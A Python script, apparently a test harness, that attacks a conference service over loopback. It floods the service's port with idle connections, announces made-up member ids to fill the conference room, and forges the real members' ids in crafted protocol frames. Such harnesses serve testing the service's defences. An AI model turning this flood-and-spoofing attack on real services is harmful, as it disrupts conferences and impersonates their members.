#!/usr/bin/env python3
"""Attacks a running conference on the local service's conference port, as a
party that learnt the conference's id but never signed in: a flood of idle
connections from one address, announcements of made-up ids that never join
(enough to fill the conference's room), and announcements of the members' own
ids from elsewhere. Everything stays open for the given time, then closes.

    conference_attack.py SERVICE_ADDR CONFERENCE_HEX MEMBER_IDS SECONDS [PORT]

MEMBER_IDS is a comma-separated list of unit ids. Loopback only: the attack
comes from 127.0.9.1 to 127.0.9.4. Prints one line of what it did; exit 0,
or 2 on bad arguments.
"""
import socket
import struct
import sys
import time

MAGIC = 750910
USER_UNIT_TYPE = 1
USER_CLUSTER = 1
CONF_SOCKET_TCP = 8
FLOOD = 1024
ROOM = 110


def announcement(conference, unit_id):
    """A member announcement (PDU 1301) in a kernel control frame."""
    words = struct.unpack(">4i", conference)
    pdu = struct.pack(">I4i3i5i", 1301, *words, USER_UNIT_TYPE, USER_CLUSTER, unit_id,
                      -1, CONF_SOCKET_TCP, 0, 0, 0) + bytes(20)
    n = len(pdu)
    header = struct.pack(">7I", MAGIC, n, n + MAGIC, n + MAGIC - 80, 1, 1, 0)
    header += struct.pack(">12I", *([0xFFFFFFFF] * 12)) + struct.pack(">I", n)
    return header + pdu


def connect(local, service, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.settimeout(2)
    try:
        s.bind((local, 0))
        s.connect((service, port))
        return s
    except OSError:
        s.close()
        return None


def main():
    if len(sys.argv) not in (5, 6):
        print(__doc__, file=sys.stderr)
        return 2
    service, hexid, members, seconds = sys.argv[1], sys.argv[2], sys.argv[3], float(sys.argv[4])
    port = int(sys.argv[5]) if len(sys.argv) == 6 else 19990
    try:
        conference = bytes.fromhex(hexid)
        member_ids = [int(m) for m in members.split(",") if m]
    except ValueError:
        conference, member_ids = b"", []
    if len(conference) != 16 or not member_ids:
        print("attack: bad conference %r or members %r" % (hexid, members), file=sys.stderr)
        return 2
    held = []
    flood = 0
    for _ in range(FLOOD):
        s = connect("127.0.9.1", service, port)
        if s:
            held.append(s)
            flood += 1
    announced = 0
    for i in range(ROOM):
        s = connect("127.0.9.%d" % (2 + i % 2), service, port)
        if s:
            try:
                s.sendall(announcement(conference, 9000 + i))
                announced += 1
            except OSError:
                pass
            held.append(s)
    forged = 0
    for unit_id in member_ids:
        s = connect("127.0.9.4", service, port)
        if s:
            try:
                s.sendall(announcement(conference, unit_id))
                forged += 1
            except OSError:
                pass
            held.append(s)
    print("attack: %d idle, %d made-up ids, %d forged ids" % (flood, announced, forged), flush=True)
    time.sleep(seconds)
    for s in held:
        s.close()
    return 0


if __name__ == "__main__":
    sys.exit(main())
